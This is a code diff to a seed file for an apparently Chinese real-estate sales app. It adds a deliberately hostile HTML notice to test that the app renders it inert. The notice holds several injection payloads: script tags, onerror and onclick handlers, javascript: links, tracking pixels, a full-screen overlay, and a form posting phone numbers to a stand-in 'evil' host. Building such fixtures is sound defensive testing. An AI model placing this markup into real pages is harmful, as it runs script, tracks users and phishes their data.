@@ -197,6 +197,23 @@ const ATTENTION = `<p><b>报备须知</b></p>
 <li>同一客户以首次有效报备为准。</li></ol>
 <p><a href="javascript:alert('x')">点击查看详细规则</a><img src="x" onerror="alert('x')"></p>`;
 
+/**
+ * One house whose notice is hostile markup (overlay, trackers, script, handlers, script link,
+ * form, frame, style sheet), to show the app keeps it confined and inert.
+ */
+export const HOSTILE_NOTICE_HOUSE_ID = 'hse-005-9-1-103';
+export const HOSTILE_NOTICE = `<p>本项目已取得商品房预售许可证，详情以销售中心公示为准。</p>
+<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(220,0,0,0.85);color:#fff;font-size:32px">覆盖整个应用</div>
+<img src="https://tracker.pellavo.test/pixel.gif?who=notice" width="1" height="1" alt="">
+<img src="http://tracker.pellavo.test/plain.gif?who=notice" width="1" height="1" alt="">
+<script>window.__hostile = 'script';</script>
+<img src="x" onerror="window.__hostile = 'handler'">
+<p onclick="window.__hostile = 'click'" style="background-image:url(https://tracker.pellavo.test/bg.gif)">点击此处领取优惠</p>
+<p><a href="javascript:window.__hostile = 'link'">查看详细规则</a> <a href="https://example.pellavo.test/rules" target="_top">楼盘官网</a></p>
+<form action="https://evil.pellavo.test/steal"><input name="phone" placeholder="手机号"><button>提交</button></form>
+<iframe src="https://evil.pellavo.test/"></iframe>
+<style>ion-app { display: none !important; }</style>`;
+
 /** House status by position, so every block holds all four sales states. */
 function houseStatus(floor: number, unit: number, index: number, blockSeq: number): HouseStatus {
   const n = (floor * 7 + unit * 3 + index * 5 + blockSeq) % 10;
@@ -849,6 +866,8 @@ export function seed(): State {
     nextId: 1000,
   };
   buildProjects(state);
+  const hostile = state.houses.get(HOSTILE_NOTICE_HOUSE_ID);
+  if (hostile) hostile.projectNotice = HOSTILE_NOTICE;
   buildAccounts(state);
   buildClients(state);
   buildContent(state);
